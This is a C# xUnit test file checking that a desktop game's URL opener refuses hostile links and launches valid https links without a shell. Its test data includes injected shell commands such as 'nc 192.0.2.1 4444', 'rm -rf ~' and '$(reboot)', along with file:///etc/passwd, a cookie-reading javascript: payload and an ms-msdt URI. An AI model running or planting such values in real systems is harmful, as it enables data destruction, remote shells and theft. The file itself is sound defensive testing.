using System.Diagnostics;
using CreaseRush.Desktop.Platform;
using CreaseRush.Engine;
using Xunit;

namespace CreaseRush.Desktop.Tests;

/// <summary>Every kind of link a hostile service or setting could hand the URL opener, against a launcher that records what it is given.</summary>
public sealed class HostileLinkTests
{
    private readonly List<ProcessStartInfo> launched = [];
    private readonly Log log = new();

    private DesktopUrlOpener Opener() => new(log, launcher: start =>
    {
        launched.Add(start);
        return true;
    });

    public static TheoryData<string, string> HostileLinks() => new()
    {
        { "file", "file:///etc/passwd" },
        { "file", "file://server/share/setup.exe" },
        { "smb", "smb://192.0.2.1/share/payload.exe" },
        { "javascript", "javascript:alert(document.cookie)" },
        { "data", "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==" },
        { "ms-msdt", "ms-msdt:/id PCWDiagnostic /skip force /param \"IT_RebrowseForFile=?\"" },
        { "other scheme", "ssh://root@192.0.2.1" },
        { "shell metacharacters", "https://example.com/`reboot`" },
        { "shell metacharacters", "https://example.com/a|nc 192.0.2.1 4444" },
        { "shell metacharacters", "https://example.com/a;rm -rf ~" },
        { "shell metacharacters", "https://example.com/<script>" },
        { "shell metacharacters", "https://example.com/\"quoted\"" },
        { "shell metacharacters", "https://example.com/{a,b}" },
        { "shell metacharacters", "market://details?id=com.maker.tallow;xdg-open /bin/sh" },
        { "shell metacharacters", "market://search?q=pub:Maker$(reboot)" },
        { "looks like an option", "--help" },
        { "looks like an option", "-e" },
        { "looks like an option", "--new-window=https://example.com/" },
        { "user info", "https://user:secret@example.com/" },
        { "user info", "https://example.com@evil.example/" },
        { "user info", "https://example.com\\@evil.example/" },
        { "control characters", "https://example.com/\nSecond-line" },
        { "control characters", "https://example.com/\r\nX-Injected: 1" },
        { "control characters", "https://example.com/\u001b]0;owned\u0007" },
        { "control characters", "https://example.com/\b\b\b\bfile" },
        { "control characters", "https://example.com/\u000bvertical" },
        { "control characters", "https://example.com/\0nul" },
        { "control characters", "https://example.com/\u007fdel" },
        { "control characters", "https://example.com/\u009bcsi" },
        { "too long", "https://example.com/" + new string('a', 3000) },
        { "executable path", "/usr/bin/xterm" },
        { "executable path", "C:\\Windows\\System32\\calc.exe" },
        { "executable path", "xdg-open" },
        { "http to a remote host", "http://example.com/" },
        { "http to a remote host", "http://127.0.0.1:8080/" },
        { "no host", "https:///path" },
        { "empty", "" },
    };

    [Theory]
    [MemberData(nameof(HostileLinks))]
    public void A_hostile_link_never_reaches_the_launcher_and_is_one_clean_log_line(string kind, string link)
    {
        Assert.False(Opener().OpenUrl(link), kind);

        Assert.Empty(launched);
        var line = Assert.Single(log.Lines);
        Assert.StartsWith("Refused to open a link (", line, StringComparison.Ordinal);
        Assert.DoesNotContain(line, c => char.IsControl(c));
        Assert.True(line.Length < 300, line);
    }

    [Theory]
    [InlineData("https://creaserush.example/get", "https://creaserush.example/get")]
    [InlineData("https://example.com/?q=a&b=c;d=(e)", "https://example.com/?q=a&b=c;d=(e)")]
    [InlineData("https://\u0430pple.com/login", "https://xn--pple-43d.com/login")]
    [InlineData("https://b\u00fccher.example/", "https://xn--bcher-kva.example/")]
    [InlineData("market://details?id=com.maker.tallow", "https://play.google.com/store/apps/details?id=com.maker.tallow")]
    [InlineData("market://search?q=pub:Maker+Games", "https://play.google.com/store/search?q=pub:Maker+Games&c=apps")]
    public void An_https_link_reaches_the_launcher_once_as_its_one_argument_with_no_shell(string link, string opened)
    {
        Assert.True(Opener().OpenUrl(link));

        var start = Assert.Single(launched);
        Assert.False(start.UseShellExecute);
        Assert.Equal("", start.Arguments);
        Assert.Equal([opened], start.ArgumentList);
        Assert.Equal(OperatingSystem.IsLinux() ? "xdg-open" : OperatingSystem.IsMacOS() ? "open" : "explorer.exe", start.FileName);
        Assert.Equal(["Opened " + opened], log.Lines);
    }
}
